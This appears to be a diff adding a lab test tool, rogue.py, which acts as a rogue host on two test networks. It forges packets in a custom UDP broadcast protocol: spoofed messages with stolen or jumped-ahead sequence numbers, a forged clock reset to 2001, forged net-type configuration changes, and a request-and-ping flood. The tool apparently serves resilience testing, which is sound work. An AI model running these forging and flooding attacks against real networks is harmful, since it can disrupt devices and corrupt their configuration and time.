@@ -1,0 +1,179 @@
+#!/usr/bin/env python3
+"""A rogue host on both nets that forges packets, run by `lab rogue`.
+
+    rogue.py ahead --node N --seconds S [--burst B | --jump J]
+        learns node N's sequence number from its broadcasts on net A, and
+        for S seconds sends forged messages from node N on net A only:
+        --burst B: the B numbers after the one last heard, once a second;
+        --jump J: the number J ahead of the one last heard, twice a second.
+        Prints "forged F".
+    rogue.py timeset
+        one 34-byte time set from node 99, on both nets. Prints "sent 2".
+    rogue.py nettype --nodes N,M,...
+        an 18-byte net type set of 3 (net type 1, written to the
+        configuration) to each node, on both nets. Prints "sent K".
+    rogue.py flood --seconds S --ping N
+        for S seconds, time requests from node 99 and pings for node N, as
+        fast as it can, on net A; counts what comes back. Prints "requests R
+        pings P timeanswers T pingreplies Q".
+
+Every packet is net type 0 (Magic 1576, node numbers + 200), as the lab's
+stations speak. The rogue's addresses are its own (.250 on each net): it
+forges node numbers, not IP sources.
+"""
+import argparse
+import select
+import socket
+import struct
+import time
+
+MAGIC = 1576
+OFFSET = 200
+ALL = 0xFFFF
+NET_A = "198.51.100"
+NET_B = "203.0.113"
+PORT = 3300
+
+
+def header(seq, dest, source, length, type_, p1=0, p2=0):
+    return struct.pack("<HHHHHHHH", seq & 0xFFFF, MAGIC, (dest + OFFSET) & 0xFFFF,
+                       (source + OFFSET) & 0xFFFF, length, type_, p1, p2)
+
+
+def sender():
+    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+    s.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
+    return s
+
+
+def listener(port):
+    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+    s.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
+    s.bind(("", port))
+    s.setblocking(False)
+    return s
+
+
+def packets(sock):
+    """Every datagram waiting on the socket from another host, decoded:
+    (seq, dest, source, type). The rogue's own broadcasts come back to it."""
+    out = []
+    while True:
+        try:
+            d, sender_addr = sock.recvfrom(2048)
+        except BlockingIOError:
+            return out
+        if sender_addr[0].endswith(".250"):
+            continue
+        if len(d) >= 16:
+            seq, magic, dest, source, _, type_ = struct.unpack_from("<HHHHHH", d)
+            if magic == MAGIC:
+                out.append((seq, (dest - OFFSET) & 0xFFFF, (source - OFFSET) & 0xFFFF, type_))
+
+
+def ahead(args):
+    heard = listener(PORT)
+    out = sender()
+    last = None
+    end = time.monotonic() + 10
+    while last is None and time.monotonic() < end:
+        select.select([heard], [], [], 0.2)
+        for seq, _, source, _ in packets(heard):
+            if source == args.node:
+                last = seq
+    if last is None:
+        print("forged 0 (node not heard)")
+        return 1
+    forged = 0
+    payload = struct.pack("<I", 0xF0F0F0F0)
+    period = 1.0 if args.burst else 0.5
+    end = time.monotonic() + args.seconds
+    next_at = 0.0
+    while time.monotonic() < end:
+        for seq, _, source, _ in packets(heard):
+            if source == args.node:
+                last = seq
+        now = time.monotonic()
+        if now >= next_at:
+            next_at = now + period
+            numbers = range(1, args.burst + 1) if args.burst else [args.jump]
+            for k in numbers:
+                d = header(last + k, ALL, args.node, len(payload), 512) + payload
+                out.sendto(d, (NET_A + ".255", PORT))
+                forged += 1
+        time.sleep(0.01)
+    print(f"forged {forged}")
+    return 0
+
+
+def timeset(_args):
+    out = sender()
+    # Bytes 2 to 17 of the payload: a SYSTEMTIME in 2001.
+    payload = b"\0\0" + struct.pack("<8H", 2001, 1, 1, 1, 1, 1, 1, 0)
+    d = header(1, ALL, 99, len(payload), 6) + payload
+    assert len(d) == 34
+    for net, port in ((NET_A, PORT), (NET_B, PORT + 1)):
+        out.sendto(d, (net + ".255", port))
+    print("sent 2")
+    return 0
+
+
+def nettype(args):
+    out = sender()
+    sent = 0
+    for n in args.nodes.split(","):
+        d = header(7, int(n), 0, 2, 1576) + struct.pack("<H", 3)
+        assert len(d) == 18
+        for net, port in ((NET_A, PORT), (NET_B, PORT + 1)):
+            out.sendto(d, (net + ".255", port))
+            sent += 1
+    print(f"sent {sent}")
+    return 0
+
+
+def flood(args):
+    heard = listener(PORT)
+    out = sender()
+    requests = pings = answers = replies = 0
+    end = time.monotonic() + args.seconds
+    seq = 0
+    group = struct.pack("<H", args.ping)
+    while time.monotonic() < end:
+        for _ in range(20):
+            seq += 1
+            out.sendto(header(seq, ALL, 99, 0, 161), (NET_A + ".255", PORT))
+            requests += 1
+            seq += 1
+            out.sendto(header(seq, ALL, 99, 2, 34952) + group, (NET_A + ".255", PORT))
+            pings += 1
+        for _, dest, _, type_ in packets(heard):
+            answers += type_ == 162
+            replies += type_ == 34953 and dest == 99
+        time.sleep(0.005)
+    # What is still on its way.
+    stop = time.monotonic() + 1.0
+    while time.monotonic() < stop:
+        select.select([heard], [], [], 0.1)
+        for _, dest, _, type_ in packets(heard):
+            answers += type_ == 162
+            replies += type_ == 34953 and dest == 99
+    print(f"requests {requests} pings {pings} timeanswers {answers} pingreplies {replies}")
+    return 0
+
+
+def main():
+    p = argparse.ArgumentParser()
+    p.add_argument("mode", choices=["ahead", "timeset", "nettype", "flood"])
+    p.add_argument("--node", type=int, default=12)
+    p.add_argument("--nodes", default="")
+    p.add_argument("--seconds", type=float, default=4)
+    p.add_argument("--burst", type=int, default=0)
+    p.add_argument("--jump", type=int, default=0x7000)
+    p.add_argument("--ping", type=int, default=11)
+    args = p.parse_args()
+    return {"ahead": ahead, "timeset": timeset, "nettype": nettype, "flood": flood}[args.mode](args)
+
+
+if __name__ == "__main__":
+    raise SystemExit(main())
